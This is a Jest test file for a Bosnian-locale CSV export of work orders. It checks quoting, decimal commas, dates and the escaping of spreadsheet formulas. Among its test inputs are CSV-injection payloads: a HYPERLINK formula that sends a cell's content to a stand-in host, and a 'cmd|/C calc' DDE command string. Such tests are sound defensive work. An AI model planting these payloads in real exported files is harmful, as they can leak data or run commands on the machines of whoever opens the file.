import { bosnianCell, readBosnian, readRows } from '../__fixtures__/bosnianCsv';
import { csvField, reportsCsv, type CsvReport } from './csv';


describe('csvField', () => {
  test.each([
    ['plain', 'plain'],
    ['a; b', '"a; b"'],
    // the comma is the decimal sign, not the separator
    ['a, b', 'a, b'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\r', '"cr\r"'],
    [null, ''],
    [2.5, '2,5'],
    [1.5, '1,5'],
    // a formula shows as written
    ['=HYPERLINK("http://x.example/?"&A2,"Klik")', '"\'=HYPERLINK(""http://x.example/?""&A2,""Klik"")"'],
    ['@SUM(A1:A9)', '"\'@SUM(A1:A9)"'],
    ['+1+cmd|/C calc', '"\'+1+cmd|/C calc"'],
    ['-2+3', '"\'-2+3"'],
    ['\t=1', '"\'\t=1"'],
    ['\r=1', '"\'\r=1"'],
    // numbers stay numbers; a sign inside the text is nothing
    [-5, '-5'],
    [-0.25, '-0,25'],
    ['-12,50', '-12,50'],
    ['-12.50', '-12.50'],
    ['a=b', 'a=b'],
    ['Kabl -3 m', 'Kabl -3 m'],
  ])('%j → %j', (value, expected) => {
    expect(csvField(value)).toBe(expected);
  });

  test('an empty list is the header alone', () => {
    expect(reportsCsv([])).toBe(
      '\uFEFFBroj naloga;Datum;Gradilište;Radnik;Sati;Materijal;Vrijednost materijala;Stavke bez cijene;Iznos za naplatu;Naplaćeno;Status\r\n',
    );
  });
});

test('a report with formulas in its texts stays a valid file whose cells read as written', () => {
  const report: CsvReport = {
    broj_naloga: '=1+1',
    created_at: '2026-03-04T10:00:00Z',
    gradiliste_naziv: '@Grbavica, "A"',
    full_name: '-Marko',
    radni_sati: 7.5,
    stavke: [
      { naziv_materijala: '=HYPERLINK("http://x.example/?"&A2,"Klik")', kolicina: 2, jedinica: 'kom' },
      { naziv_materijala: 'Kabl', kolicina: 1.5, jedinica: 'm' },
    ],
    vrijednost: 7.5,
    bez_cijene: 1,
    iznos_za_naplatu: 120,
    naplaceno: 1,
    status: 'SPREMAN_ZA_FAKTURU',
  };
  const rows = readRows(reportsCsv([report]));
  expect(rows).toHaveLength(2);
  expect(rows[1]).toEqual([
    "'=1+1",
    '04.03.2026',
    "'@Grbavica, \"A\"",
    "'-Marko",
    '7,5',
    '\'=HYPERLINK("http://x.example/?"&A2,"Klik") 2 kom; Kabl 1,5 m',
    '7,50',
    '1',
    '120,00',
    'da',
    'SPREMAN_ZA_FAKTURU',
  ]);
});

/** A report of the month, as the service hands it to the export. */
const monthReport = (n: number, sati: number, vrijednost: number, iznos: number | null): CsvReport => ({
  broj_naloga: `RN-${n}`,
  created_at: `2027-01-${String(n).padStart(2, '0')} 08:30:00`,
  gradiliste_naziv: 'Zgrada Sjever',
  full_name: 'Marko Marić',
  radni_sati: sati,
  stavke: [{ naziv_materijala: 'Kabl NYM', kolicina: 2.5, jedinica: 'm' }],
  vrijednost,
  bez_cijene: 0,
  iznos_za_naplatu: iznos,
  naplaceno: 0,
  status: 'POSLAN',
});

test('read with the Bosnian locale, hours and amounts are numbers and the day a date, so a month sums right', () => {
  const month = [
    monthReport(4, 1.5, 12.3, null),
    monthReport(5, 2.25, 1250.5, 80),
    monthReport(11, 8, 0, null),
    monthReport(12, 9, 7.05, 45.5),
  ];
  const [header, ...rows] = readBosnian(reportsCsv(month));
  expect(header).toHaveLength(11);
  const col = (name: string) => header.indexOf(name);
  const sum = (name: string) => rows.reduce<number>((s, r) => s + (r[col(name)] as number), 0);
  for (const r of rows) {
    for (const name of ['Sati', 'Vrijednost materijala', 'Stavke bez cijene']) expect(typeof r[col(name)]).toBe('number');
  }
  expect(sum('Sati')).toBe(20.75);
  expect(Math.round(sum('Vrijednost materijala') * 100)).toBe(126985);
  expect(rows.map((r) => r[col('Iznos za naplatu')])).toEqual(['', 80, '', 45.5]);
  expect(rows.map((r) => r[col('Datum')])).toEqual([{ day: '2027-01-04' }, { day: '2027-01-05' }, { day: '2027-01-11' }, { day: '2027-01-12' }]);
  expect(rows[0][col('Materijal')]).toBe('Kabl NYM 2,5 m');
});

test.each([
  // the reader itself: what a Bosnian spreadsheet makes of a cell
  ['1,5', 1.5],
  ['1.250,50', 1250.5],
  ['1.5', { day: '----05-01' }],
  ['04.01.2027', { day: '2027-01-04' }],
  ['7.50', '7.50'],
  ['Kabl', 'Kabl'],
])('the Bosnian locale reads %j as %j', (field, cell) => {
  expect(bosnianCell(field)).toEqual(cell);
});
